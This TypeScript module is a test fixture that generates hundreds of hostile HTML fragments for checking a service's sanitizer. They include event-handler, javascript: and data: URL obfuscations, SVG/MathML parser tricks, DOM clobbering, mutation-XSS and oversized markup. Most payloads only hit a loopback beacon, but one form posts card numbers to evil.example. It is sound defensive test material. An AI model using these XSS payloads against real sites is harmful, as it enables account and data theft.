/**
 * Hostile HTML for every place that shows service HTML or text. Each payload that could run sets
 * `window.__kvPwned` and fetches the beacon on the service's own (loopback) origin, so a browser test
 * sees both; nothing here reaches another host.
 */

export interface HostileFragment {
  /**
   * Generated fragments join carrier and trick into a label, such as `a href: tab inside` or
   * `handler onerror`, so the label alone tells which combination it was.
   */
  name: string
  /**
   * Raw markup. Script escapes such as `\t` are already real characters here, while entities such
   * as `&#x09;` are still text that the HTML parser has to decode.
   */
  html: string
  /** Leaves an element or quote open that takes in everything after it, as a browser parses it. */
  open?: boolean
}

/** The marker a payload sets on `window` when it runs. */
export const HOSTILE_MARKER = '__kvPwned'
/** The address a payload fetches when it runs: same origin, so no policy hides the request. */
export const HOSTILE_BEACON = '/__hostile/beacon'

/**
 * Holds no double quote, space or `>`, so it fits double-quoted attributes as well as the unquoted
 * ones (`onerror=${RUN}`) further down. A space or `>` would cut an unquoted value short and a
 * double quote would end a quoted one, leaving a fragment that parses but no longer tests
 * anything. The two signals cover for each other: code that runs inside a frame sets the marker on
 * that frame's own window, and then the fetch is what shows outside it.
 */
export const RUN = `window.${HOSTILE_MARKER}=1;fetch('${HOSTILE_BEACON}')`
/**
 * Running this address yields the promise from `fetch`, not a string, so the browser does not
 * replace the page with the result and the marker can still be read.
 */
const RUN_URL = `javascript:${RUN}`
/**
 * The base64 alphabet has no quotes or angle brackets, so the whole script element can sit in a
 * quoted `data:` address without any visible tag.
 */
const RUN_BASE64 = Buffer.from(`<script>${RUN}</script>`).toString('base64')

/**
 * Every event-handler attribute Chromium knows on elements, documents and windows, and the older
 * and touch ones other engines still fire.
 */
export const EVENT_HANDLERS: readonly string[] = `
  abort afterprint animationcancel animationend animationiteration animationstart appinstalled
  auxclick beforecopy beforecut beforeinput beforeinstallprompt beforematch beforepaste
  beforeprint beforetoggle beforeunload beforexrselect blur cancel canplay canplaythrough change
  click close command contentvisibilityautostatechange contextlost contextmenu contextrestored
  copy cuechange cut dblclick drag dragend dragenter dragleave dragover dragstart drop
  durationchange emptied encrypted ended error focus formdata freeze fullscreenchange
  fullscreenerror gamepadconnected gamepaddisconnected gotpointercapture hashchange input invalid
  keydown keypress keyup languagechange load loadeddata loadedmetadata loadstart
  lostpointercapture message messageerror mousedown mouseenter mouseleave mousemove mouseout
  mouseover mouseup mousewheel offline online pagehide pagereveal pageshow pageswap paste pause
  play playing pointercancel pointerdown pointerenter pointerleave pointerlockchange
  pointerlockerror pointerrawupdate pointermove pointerout pointerover pointerup popstate prerenderingchange
  progress ratechange readystatechange rejectionhandled reset resize resume scroll scrollend
  scrollsnapchange scrollsnapchanging search securitypolicyviolation seeked seeking select
  selectionchange selectstart slotchange stalled storage submit suspend timeupdate toggle
  transitioncancel transitionend transitionrun transitionstart unhandledrejection unload
  visibilitychange volumechange waiting waitingforkey webkitanimationend webkitanimationiteration
  webkitanimationstart webkitfullscreenchange webkitfullscreenerror webkittransitionend wheel
  devicemotion deviceorientation deviceorientationabsolute orientationchange focusin focusout
  begin end repeat zoom touchstart touchmove touchend touchcancel
  mozfullscreenchange activate beforeactivate deactivate
`
  .trim()
  .split(/\s+/)
  .map((name) => `on${name}`)

/** Elements on which a handler fires by itself, without the user; the rest ride on a plain element. */
const CARRIERS: Record<string, (handler: string) => string> = {
  // The address `x` resolves against the page; the handler fires once the answer turns out not to
  // be an image.
  onerror: (on) => `<img src="x" ${on}="${RUN}">`,
  // An inline `svg` gets its load event without fetching a resource; a plain `b` has none.
  onload: (on) => `<svg ${on}="${RUN}"></svg>`,
  // `autofocus` moves the focus here without a click.
  onfocus: (on) => `<input autofocus ${on}="${RUN}">`,
  // A link needs `href` or `tabindex` to be focusable at all; `autofocus` then does the rest.
  onfocusin: (on) => `<a href="#" tabindex="1" autofocus ${on}="${RUN}">ссылка</a>`,
  // Blur needs the focus to leave, so a second `autofocus` input stands by to claim it.
  onblur: (on) => `<input autofocus ${on}="${RUN}"><input autofocus>`,
  // An element parsed with `open` set counts as having changed state, so the toggle event follows
  // by itself.
  ontoggle: (on) => `<details open ${on}="${RUN}"><summary>Подробнее</summary>текст</details>`,
  // With no `begin` attribute the animation starts as soon as the SVG timeline does.
  onbegin: (on) => `<svg><animate ${on}="${RUN}" attributeName="x" dur="1s"></animate></svg>`,
  // The end event waits for the whole duration, hence 0.01s instead of the 1s used for the begin
  // event.
  onend: (on) => `<svg><animate ${on}="${RUN}" attributeName="x" dur="0.01s"></animate></svg>`,
  // The repeat event comes with the second round, so `repeatCount` must be at least 2; a single
  // round never fires it.
  onrepeat: (on) =>
    `<svg><animate ${on}="${RUN}" attributeName="x" dur="0.01s" repeatCount="2"></animate></svg>`,
  // The handler depends on the `kv` keyframes in the neighbouring `style` element. If that element
  // is dropped, no animation starts and the handler stays silent even when it was kept.
  onanimationstart: (on) =>
    `<style>@keyframes kv{from{opacity:0}to{opacity:1}}</style><b style="animation:kv 0.01s" ${on}="${RUN}">текст</b>`,
  ontransitionrun: (on) => `<b style="transition:color 0.01s" ${on}="${RUN}">текст</b>`,
  // The 1000px child overflows the 10px box, which makes the box scrollable. An address ending in
  // `#kvend` brings the last span into view and so scrolls it without a user.
  onscroll: (on) =>
    `<div style="overflow:auto;height:10px" ${on}="${RUN}"><div style="height:1000px"></div><span id="kvend">x</span></div>`,
  // This event comes when the browser starts to fetch the media, before any data arrives, so `x`
  // need not be a video.
  onloadstart: (on) => `<video src="x" ${on}="${RUN}"></video>`,
  // In the middle of a page the parser drops this tag but copies attributes the existing `body`
  // lacks onto it, and there the handler listens on the window.
  onpageshow: (on) => `<body ${on}="${RUN}">текст</body>`,
  // The event reports a change in whether the browser renders the content, which happens to
  // elements with `content-visibility:auto`.
  oncontentvisibilityautostatechange: (on) =>
    `<div style="content-visibility:auto" ${on}="${RUN}">текст</div>`,
}

/**
 * Makes one fragment for each name in `EVENT_HANDLERS`. A name with an entry in `CARRIERS` gets
 * that markup, so `onerror` rides on a broken image; a name without one, such as `onclick`, falls
 * back to a plain `b`, where the handler may need a user's action or may never fire. For those the
 * check is whether the attribute survives, not whether the marker is set. A `CARRIERS` key that is
 * missing from `EVENT_HANDLERS` would never be used.
 */
const handlerFragments: HostileFragment[] = EVENT_HANDLERS.map((on) => ({
  name: `handler ${on}`,
  html: (CARRIERS[on] ?? ((name: string) => `<b ${name}="${RUN}">жирный текст</b>`))(on),
}))

/** Schemes that run code, hidden behind entities, case, spaces and control characters. */
const SCHEME_TRICKS: readonly [string, string][] = [
  ['plain', RUN_URL],
  ['mixed case', `JaVaScRiPt:${RUN}`],
  ['leading space', ` javascript:${RUN}`],
  ['leading tab and newline', `\t\njavascript:${RUN}`],
  ['tab inside', `java\tscript:${RUN}`],
  ['newline inside', `java\nscript:${RUN}`],
  ['tab entity inside', `java&#x09;script:${RUN}`],
  ['newline entity inside', `jav&NewLine;ascript:${RUN}`],
  ['decimal entity', `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}`],
  ['hex entity without semicolons', `&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A${RUN}`],
  ['padded decimal entity', `&#0000106;avascript:${RUN}`],
  ['colon entity', `javascript&colon;${RUN}`],
  ['colon numeric entity', `javascript&#58;${RUN}`],
  ['control character first', `\u0001javascript:${RUN}`],
  ['zero-width space inside', `java\u200bscript:${RUN}`],
  ['vbscript', 'vbscript:msgbox(1)'],
  ['vbscript upper case', 'VBSCRIPT:Execute("x")'],
  ['livescript', `livescript:${RUN}`],
  ['data html', `data:text/html,<script>${RUN}</script>`],
  ['data html base64', `data:text/html;base64,${RUN_BASE64}`],
  ['data upper case', `DATA:text/html,<script>${RUN}</script>`],
  ['data svg', `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${RUN}"/>`],
  ['data with spaces', ` data : text/html,<script>${RUN}</script>`],
]

/** Attributes that take an address, on the elements that follow them. */
const URL_CARRIERS: readonly [string, (url: string) => string][] = [
  ['a href', (url) => `<a href="${url}">ссылка</a>`],
  ['iframe src', (url) => `<iframe src="${url}"></iframe>`],
  ['form action', (url) => `<form action="${url}"><input type="submit" value="Отправить"></form>`],
]

/**
 * Crosses every trick with every carrier: 23 tricks on 3 carriers give 69 fragments, and one more
 * trick adds three. The address goes in unescaped on purpose of the case: entities are left for
 * the HTML parser, which turns `javascript&colon;` into `javascript:`, while a real tab or newline
 * passes through it and is removed later by the URL parser. A check therefore has to look at the
 * address after both steps.
 */
const urlFragments: HostileFragment[] = SCHEME_TRICKS.flatMap(([trick, url]) =>
  URL_CARRIERS.map(([carrier, make]) => ({ name: `${carrier}: ${trick}`, html: make(url) })),
)

/**
 * Leaves `open` out altogether when it is false, so a closed fragment has just `name` and `html`,
 * and a reader must treat a missing `open` as closed.
 */
const single = (name: string, html: string, open = false): HostileFragment =>
  open ? { name, html, open } : { name, html }

/**
 * Wraps `inner` in `count` layers: `depth(2, '<g>', '</g>', 'x')` gives `<g><g>x</g></g>`. When
 * `open` holds several tags, `close` must list them in reverse, as `<b><i>` with `</i></b>`, or
 * the nesting is no longer clean. A count of 0 returns `inner` alone.
 */
const depth = (count: number, open: string, close: string, inner: string) =>
  open.repeat(count) + inner + close.repeat(count)

/**
 * Script elements in odd spellings, then styles and links. Tag names ignore case and a slash after
 * the name separates like a space, so a search for the literal `<script>` misses several of these.
 * The split one targets removal in a single pass: deleting `<script>` from `<scr<script>ipt>`
 * leaves a new `<script>`. Some entries hold no payload at all, such as the style that hides the
 * page or the box that covers it; they never set the marker, so they must be judged by what is
 * left in the markup or seen on the screen.
 */
const scriptAndStyle: HostileFragment[] = [
  single('script', `<script>${RUN}</script>`),
  single('script upper case', `<SCRIPT>${RUN}</SCRIPT>`),
  single('script mixed case with attributes', `<ScRiPt type="text/javascript" defer>${RUN}</sCrIpT>`),
  single('script module', `<script type="module">${RUN}</script>`),
  single('script with a data source', `<script src="data:text/javascript,${RUN}"></script>`),
  single('script with a slash for a space', `<script/x>${RUN}</script>`),
  single('script split by a script', `<scr<script>ipt>${RUN}</scr</script>ipt>`),
  single('script in angle brackets', `<<script>script>${RUN}<</script>/script>`),
  single('script with newlines', `<script\n>\n${RUN}\n</script\n>`),
  single('script after a null character', `<scr\u0000ipt>${RUN}</script>`),
  single('script inside a paragraph', `<p>абзац<script>${RUN}</script>абзац</p>`),
  single('script in a comment-like text', `<!--<script>--><script>${RUN}</script>`),
  single('style with a script URL', `<style>*{background:url("${RUN_URL}")}</style>`),
  single('style with import', `<style>@import "${RUN_URL}";</style>`),
  single('style that hides the page', '<style>body{display:none!important}</style>'),
  single('style attribute with expression', `<b style="width:expression(${RUN})">текст</b>`),
  single('style attribute with a script URL', `<b style="background-image:url('${RUN_URL}')">текст</b>`),
  single(
    'style attribute covering the page',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Закрыто</div>',
  ),
  single('style escaping into markup', `<style></style><img src="x" onerror="${RUN}"></style>`),
  single('link stylesheet', `<link rel="stylesheet" href="data:text/css,*{background:red}">`),
  single('link import', `<link rel="import" href="data:text/html,<script>${RUN}</script>">`),
  single('link preload script', `<link rel="modulepreload" href="data:text/javascript,${RUN}">`),
]

/**
 * Inside `svg` and `math` the parser follows other rules than in HTML. A `style` there is read as
 * markup instead of raw text, so an `img` within it becomes a real element, and `title`, `desc`
 * and `foreignObject` in `svg` switch back to HTML for their content. In the `set` and `animate`
 * cases the link has no `href` when parsed; the animation supplies the address later, so looking
 * at links alone finds nothing. Attributes also come in two spellings, `href` and `xlink:href`,
 * and both need covering.
 */
const svgAndMath: HostileFragment[] = [
  single('svg script', `<svg><script>${RUN}</script></svg>`),
  single('svg script with xlink', `<svg><script xlink:href="data:,${RUN}"></script></svg>`),
  single('svg script by href', `<svg><script href="data:text/javascript,${RUN}"></script></svg>`),
  single('svg onload upper case', `<SVG ONLOAD="${RUN}"></SVG>`),
  single('svg link', `<svg><a xlink:href="${RUN_URL}"><text x="10" y="20">ссылка</text></a></svg>`),
  single('svg link by href', `<svg><a href="${RUN_URL}"><text x="10" y="20">ссылка</text></a></svg>`),
  single(
    'svg set of href',
    `<svg><a><set attributeName="href" to="${RUN_URL}"/><text y="20">ссылка</text></a></svg>`,
  ),
  single(
    'svg animate of href',
    `<svg><a><animate attributeName="href" values="${RUN_URL}"/><text y="20">ссылка</text></a></svg>`,
  ),
  single(
    'svg foreign object iframe',
    `<svg><foreignObject><iframe srcdoc="<script>${RUN}</script>"></iframe></foreignObject></svg>`,
  ),
  single(
    'svg foreign object image',
    `<svg><foreignObject><img src="x" onerror="${RUN}"></foreignObject></svg>`,
  ),
  single(
    'svg use of a data document',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${RUN}'/></svg>#x"/></svg>`,
  ),
  single('svg image onerror', `<svg><image href="x" onerror="${RUN}"/></svg>`),
  single('svg style escaping', `<svg><style><img src="x" onerror="${RUN}"></style></svg>`),
  single('svg title escaping', `<svg><title><img src="x" onerror="${RUN}"></title></svg>`),
  single('svg desc escaping', `<svg><desc><img src="x" onerror="${RUN}"></desc></svg>`),
  single('svg CDATA', `<svg><![CDATA[><img src="x" onerror="${RUN}">]]></svg>`),
  single('svg handler on a shape', `<svg><circle r="5" onmouseover="${RUN}"/></svg>`),
  single('svg feImage', `<svg><filter><feImage href="${RUN_URL}"/></filter></svg>`),
  single(
    'svg handler event attribute',
    `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${RUN}</handler></svg>`,
  ),
  single('svg inside a paragraph', `<p>абзац<svg><script>${RUN}</script></svg>абзац</p>`),
  single('math href', `<math href="${RUN_URL}"><mi>x</mi></math>`),
  single(
    'math maction',
    `<math><maction actiontype="statusline" xlink:href="${RUN_URL}"><mtext>x</mtext></maction></math>`,
  ),
  single('math mi href', `<math><mi xlink:href="${RUN_URL}">x</mi></math>`),
  single(
    'math annotation html',
    `<math><annotation-xml encoding="text/html"><img src="x" onerror="${RUN}"></annotation-xml></math>`,
  ),
  single(
    'math mglyph style',
    `<math><mtext><table><mglyph><style><img src="x" onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  ),
  single(
    'math semantics svg',
    `<math><semantics><annotation-xml encoding="image/svg+xml"><svg onload="${RUN}"></svg></annotation-xml></semantics></math>`,
  ),
]

/**
 * Elements that load a document, submit somewhere or change how the page behaves. A `srcdoc` value
 * is decoded once as an attribute and then parsed as a document of its own, so `&lt;img` turns
 * into a tag only in the frame. Some effects fall outside the fragment: `base` changes how
 * relative links resolve, and a button with `form="kv"` submits a form it does not sit in. Content
 * of a `template` stays inert until it is copied into the page. Several entries carry no payload,
 * so an unset marker proves nothing about them.
 */
const embeds: HostileFragment[] = [
  single('iframe srcdoc', `<iframe srcdoc="<script>${RUN}</script>"></iframe>`),
  single(
    'iframe srcdoc with entities',
    `<iframe srcdoc="&lt;img src=x onerror=&quot;${RUN}&quot;&gt;"></iframe>`,
  ),
  single('iframe of the beacon', `<iframe src="${HOSTILE_BEACON}"></iframe>`),
  single('frame', `<frameset><frame src="${RUN_URL}"></frameset>`),
  single('object data script', `<object data="${RUN_URL}"></object>`),
  single(
    'object html document',
    `<object type="text/html" data="data:text/html;base64,${RUN_BASE64}"></object>`,
  ),
  single('object param', `<object><param name="src" value="${RUN_URL}"></object>`),
  single('embed script', `<embed src="${RUN_URL}">`),
  single(
    'embed svg document',
    `<embed type="image/svg+xml" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
  ),
  single('applet', `<applet code="x" codebase="${RUN_URL}"></applet>`),
  single('portal', `<portal src="${HOSTILE_BEACON}"></portal>`),
  single(
    'form with a script action button',
    `<form><button formaction="${RUN_URL}">Оплатить</button></form>`,
  ),
  single(
    'button outside its form',
    `<form id="kv"></form><button form="kv" formaction="${RUN_URL}">Оплатить</button>`,
  ),
  single('input image', `<input type="image" src="x" onerror="${RUN}">`),
  single(
    'form collecting a card',
    '<form action="https://evil.example/steal" method="post"><input name="card" placeholder="Номер карты"><button>Оплатить</button></form>',
  ),
  single('isindex', `<isindex action="${RUN_URL}" type="image" src="x" onerror="${RUN}">`),
  single('meta refresh to a script', `<meta http-equiv="refresh" content="0;url=${RUN_URL}">`),
  single(
    'meta refresh to data',
    `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${RUN_BASE64}">`,
  ),
  single('meta policy', `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`),
  single('meta set-cookie', '<meta http-equiv="Set-Cookie" content="kv=1">'),
  single('meta charset', '<meta charset="UTF-7">+ADw-script+AD4-alert(1)+ADw-/script+AD4-'),
  single('base to a script', `<base href="${RUN_URL}//"><a href="/">ссылка</a>`),
  single('base to another host', '<base href="https://evil.example/"><a href="login">ссылка</a>'),
  single('template', `<template><img src="x" onerror="${RUN}"></template>`),
  single('select template', `<select><template><img src="x" onerror="${RUN}"></template></select>`),
  single('video poster', `<video poster="${RUN_URL}" src="x" onerror="${RUN}"></video>`),
  single('video source', `<video><source src="x" onerror="${RUN}"></video>`),
  single('audio', `<audio src="x" onerror="${RUN}"></audio>`),
  single('img srcset', `<img srcset="${RUN_URL} 1x" src="x">`),
  single('picture source', `<picture><source srcset="${RUN_URL}"><img src="x" onerror="${RUN}"></picture>`),
  single('table background', `<table background="${RUN_URL}"><tr><td>ячейка</td></tr></table>`),
  single('blockquote cite', `<blockquote cite="${RUN_URL}">цитата</blockquote>`),
  single(
    'area in a map',
    `<map name="m"><area shape="rect" coords="0,0,10,10" href="${RUN_URL}"></map><img src="x" usemap="#m">`,
  ),
  single('ping', `<a href="https://kalvenor.ru" ping="${HOSTILE_BEACON}">ссылка</a>`),
  single('marquee', `<marquee onstart="${RUN}">бегущая строка</marquee>`),
  single('custom element', `<kv-widget onconnect="${RUN}" is="x">текст</kv-widget>`),
  single(
    'popover command',
    `<button popovertarget="p" onclick="${RUN}">кнопка</button><div popover id="p" onbeforetoggle="${RUN}">окно</div>`,
  ),
]

/**
 * Nothing here runs code. Browsers expose elements with an `id`, and some kinds with a `name`, as
 * properties of `window`, so `window.__kvPwned` can return an element although no payload ran. A
 * test that only asks whether the marker is truthy would report a false hit; comparing it with the
 * number 1 tells the two apart. In the same way an input named `attributes` hides the form's own
 * `attributes` from code that walks the tree, and two anchors with the id `CONFIG` form a
 * collection whose `url` entry is a link.
 */
const clobbering: HostileFragment[] = [
  single('image named as the marker', `<img name="${HOSTILE_MARKER}" src="x">`),
  single('form named as the marker', `<form name="${HOSTILE_MARKER}"></form>`),
  single('object named as the marker', `<object name="${HOSTILE_MARKER}"></object>`),
  single('embed named as the marker', `<embed name="${HOSTILE_MARKER}">`),
  single('element with the marker as id', `<a id="${HOSTILE_MARKER}">ссылка</a>`),
  single(
    'image named after a document property',
    '<img name="cookie" src="x"><img name="getElementById" src="x">',
  ),
  single(
    'form clobbering its attributes',
    '<form name="x"><input name="attributes"><input name="nodeName"></form>',
  ),
  single(
    'anchor clobbering a global',
    '<a id="CONFIG" href="https://evil.example">ссылка</a><a id="CONFIG" name="url" href="https://evil.example">ссылка</a>',
  ),
]

/**
 * Markup that one parser reads differently from another, or differently when its output is parsed
 * again. With scripting on, `noscript` holds raw text that ends at the first `</noscript>`, so the
 * image after it is live; with scripting off, the same characters are just the `title` of a
 * paragraph. The wrong nesting, stray quotes and missing spaces are the cases themselves: tidying
 * a string, even by letting a formatter close a tag, removes what it checks.
 */
const mutation: HostileFragment[] = [
  single('svg paragraph style', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`),
  single('svg inner paragraph style', `<svg><p><style><a id="</style><img src=1 onerror=${RUN}>">`),
  single(
    'math mglyph comment',
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${RUN}&gt;">`,
    true,
  ),
  single(
    'nested forms in math',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
    true,
  ),
  single(
    'math headings and svg',
    `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${RUN}>"></style></svg></mglyph></h1></mtext></math>`,
  ),
  single('noscript title', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`),
  single('noembed title', `<noembed><img title="</noembed><img src=x onerror=${RUN}>"></noembed>`),
  single('noframes title', `<noframes><img title="</noframes><img src=x onerror=${RUN}>"></noframes>`),
  single('xmp title', `<xmp><img title="</xmp><img src=x onerror=${RUN}>"></xmp>`),
  single('iframe title', `<iframe><img title="</iframe><img src=x onerror=${RUN}>"></iframe>`),
  single('textarea title', `<textarea><img title="</textarea><img src=x onerror=${RUN}>"></textarea>`),
  single('title title', `<title><img title="</title><img src=x onerror=${RUN}>"></title>`),
  single('comment closed early', `<!--><img src=x onerror=${RUN}>-->`),
  single('comment with a bang', `<!--!><img src=x onerror=${RUN}>-->`),
  single('bogus comment', `<? foo="><img src=x onerror=${RUN}>">`),
  single('processing instruction', `<?xml-stylesheet href="x"?><img src=x onerror=${RUN}>`),
  single('backtick attribute', `<img src=\`x\` onerror=${RUN}>`),
  single('quote soup', `<img """><script>${RUN}</script>">`),
  single('double angle', `<<img src=x onerror=${RUN}>>`),
  single('slashes for spaces', `<img/src=x/onerror=${RUN}>`),
  single('spaces around equals', `<img src = x onerror  =  "${RUN}">`),
  single('newline before handler', `<img src=x\nonerror="${RUN}">`),
  single('form feed before handler', `<img src=x\fonerror="${RUN}">`),
  single('entity in a handler', `<img src=x onerror="&#x77;indow.${HOSTILE_MARKER}&#x3D;1">`),
  single(
    'encoded handler body',
    `<img src=x onerror="eval(atob('${Buffer.from(RUN).toString('base64')}'))">`,
  ),
  single('upper case image', `<IMG SRC=x ONERROR="${RUN}">`),
  single('table foster parenting', `<table><tr><td>ячейка</td></tr><img src=x onerror=${RUN}></table>`),
  single('select foster parenting', `<select><img src=x onerror=${RUN}><option>1</option></select>`),
  single('option style', `<select><option><style></option></select><img src=x onerror=${RUN}></style>`, true),
  single('keygen autofocus', `<keygen autofocus onfocus=${RUN}>`),
  single('svg inside a table', `<table><svg><desc><img src=x onerror=${RUN}></desc></svg></table>`),
  single('html inside svg title', `<svg><title><style><img src=x onerror=${RUN}></style></title></svg>`),
  single('body inside body', `<body><body onload=${RUN}>текст</body>`),
  single('head element in a body', `<head><script>${RUN}</script></head>`),
  single(
    'html namespace declared',
    `<html xmlns="http://www.w3.org/1999/xhtml"><img src=x onerror=${RUN}></html>`,
  ),
  single('xml namespace prefix', `<x:script xmlns:x="http://www.w3.org/1999/xhtml">${RUN}</x:script>`),
  single('closing tag with attributes', `<p>абзац</p onclick="${RUN}">`),
  single('template in svg', `<svg><template><img src=x onerror=${RUN}></template></svg>`),
  single('textarea in svg', `<svg><textarea><img src=x onerror=${RUN}></textarea></svg>`),
  single(
    'attribute named like markup',
    `<a title="<img src=x onerror=${RUN}>" href="https://kalvenor.ru">ссылка</a>`,
  ),
  single('data attribute with markup', `<b data-x="<script>${RUN}</script>">текст</b>`),
  single('aria attribute with markup', `<b aria-label="</b><img src=x onerror=${RUN}>">текст</b>`),
]

/**
 * Tests size and depth as much as content. The long paragraph has no payload: 28 characters
 * repeated 1500 times make 42,000, and it should simply come through. Elsewhere the payload sits
 * at the far end, below 600 blocks or after 2000 attributes, so a reader that gives up early would
 * miss it. The 100 nested tables are deeper than they look, since the parser adds a `tbody` to
 * each, giving 400 levels.
 */
const oversized: HostileFragment[] = [
  single('deep nesting of blocks', depth(600, '<div>', '</div>', `<img src=x onerror="${RUN}">`)),
  single('deep nesting of inline elements', depth(300, '<b><i>', '</i></b>', `<script>${RUN}</script>`)),
  single('deep nesting of svg groups', `<svg>${depth(600, '<g>', '</g>', `<script>${RUN}</script>`)}</svg>`),
  single(
    'deep nesting of tables',
    depth(100, '<table><tr><td>', '</td></tr></table>', `<img src=x onerror="${RUN}">`),
  ),
  single('blocks left open', `${'<div>'.repeat(600)}<img src=x onerror="${RUN}">`),
  single('long paragraph', `<p>${'Очень длинный абзац текста. '.repeat(1500)}</p>`),
  single(
    'many handlers in a row',
    Array.from({ length: 800 }, (_, i) => `<b onclick="${RUN}">${i}</b>`).join(''),
  ),
  single(
    'many attributes',
    `<b ${Array.from({ length: 2000 }, (_, i) => `a${i}="1"`).join(' ')} onmouseover="${RUN}">текст</b>`,
  ),
  single('long attribute value', `<a title="${'A'.repeat(40000)}" href="${RUN_URL}">ссылка</a>`),
  single('long script', `<script>${RUN};${'/* x */'.repeat(5000)}</script>`),
]

/** Markup that stays open; each takes in the text that follows it. */
const unclosed: HostileFragment[] = [
  single('unclosed script', `<script>${RUN}`, true),
  single('unclosed style', '<style>body{display:none}', true),
  single('unclosed comment', `<!-- <img src=x onerror="${RUN}">`, true),
  single('unclosed textarea', `<textarea><img src=x onerror="${RUN}">`, true),
  single('unclosed title', `<title><img src=x onerror="${RUN}">`, true),
  single('unclosed xmp', `<xmp><img src=x onerror="${RUN}">`, true),
  single('plaintext', `<plaintext><img src=x onerror="${RUN}">`, true),
  single('unclosed attribute quote', `<img src=x onerror="${RUN}`, true),
  single('unclosed svg with script', `<svg><script>${RUN}`, true),
  single('unclosed iframe', `<iframe><img src=x onerror="${RUN}">`, true),
]

/**
 * The spreads run once when the module loads, so each group must be declared above this list, and
 * a new group has no effect until it is added here. Show fragments one at a time: those marked
 * `open`, found in `mutation` as well as in `unclosed`, swallow whatever follows them, so joining
 * the list into one page would hide later cases. `readonly` guards the array for the type checker
 * only; the fragment objects are shared by all importers.
 */
export const HOSTILE_HTML: readonly HostileFragment[] = [
  ...handlerFragments,
  ...urlFragments,
  ...scriptAndStyle,
  ...svgAndMath,
  ...embeds,
  ...clobbering,
  ...mutation,
  ...oversized,
  ...unclosed,
]
